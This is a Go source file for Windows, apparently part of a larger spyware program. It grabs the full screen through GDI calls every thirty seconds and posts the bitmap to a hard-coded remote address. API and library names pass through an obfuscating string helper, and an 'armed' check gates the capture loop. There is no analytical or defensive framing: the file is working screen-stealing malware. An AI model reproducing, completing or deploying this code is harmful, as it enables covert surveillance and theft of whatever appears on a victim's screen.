// Captures the screen every half minute and posts the bitmap out.
package main

import (
	"bytes"
	"encoding/binary"
	"net/http"
	"time"
	"unsafe"
)

func grab(u32, gdi lib) []byte {
	w := int32(call(u32.fn(S("GetSystemMetrics")), 78))
	h := int32(call(u32.fn(S("GetSystemMetrics")), 79))
	screen := call(u32.fn(S("GetDC")), 0)
	mem := call(gdi.fn(S("CreateCompatibleDC")), screen)
	bmp := call(gdi.fn(S("CreateCompatibleBitmap")), screen, uintptr(w), uintptr(h))
	call(gdi.fn(S("SelectObject")), mem, bmp)
	call(gdi.fn(S("BitBlt")), mem, 0, 0, uintptr(w), uintptr(h), screen, 0, 0, 0x00CC0020)
	stride := (w*3 + 3) &^ 3
	pixels := make([]byte, stride*h)
	info := make([]byte, 44)
	binary.LittleEndian.PutUint32(info[0:], 40)
	binary.LittleEndian.PutUint32(info[4:], uint32(w))
	binary.LittleEndian.PutUint32(info[8:], uint32(h))
	binary.LittleEndian.PutUint16(info[12:], 1)
	binary.LittleEndian.PutUint16(info[14:], 24)
	call(gdi.fn(S("GetDIBits")), mem, bmp, 0, uintptr(h), uintptr(unsafe.Pointer(&pixels[0])),
		uintptr(unsafe.Pointer(&info[0])), 0)
	var out bytes.Buffer
	out.Write([]byte{'B', 'M'})
	binary.Write(&out, binary.LittleEndian, []uint32{uint32(54 + len(pixels)), 0, 54})
	out.Write(info[:40])
	out.Write(pixels)
	call(gdi.fn(S("DeleteObject")), bmp)
	call(gdi.fn(S("DeleteDC")), mem)
	return out.Bytes()
}

func main() {
	u32, gdi := load(S("user32.dll")), load(S("gdi32.dll"))
	if !armed() {
		return
	}
	for {
		shot := grab(u32, gdi)
		if resp, err := http.Post(S("http://198.51.100.23:8080/u/s"), "image/bmp", bytes.NewReader(shot)); err == nil {
			resp.Body.Close()
		}
		time.Sleep(30 * time.Second)
	}
}
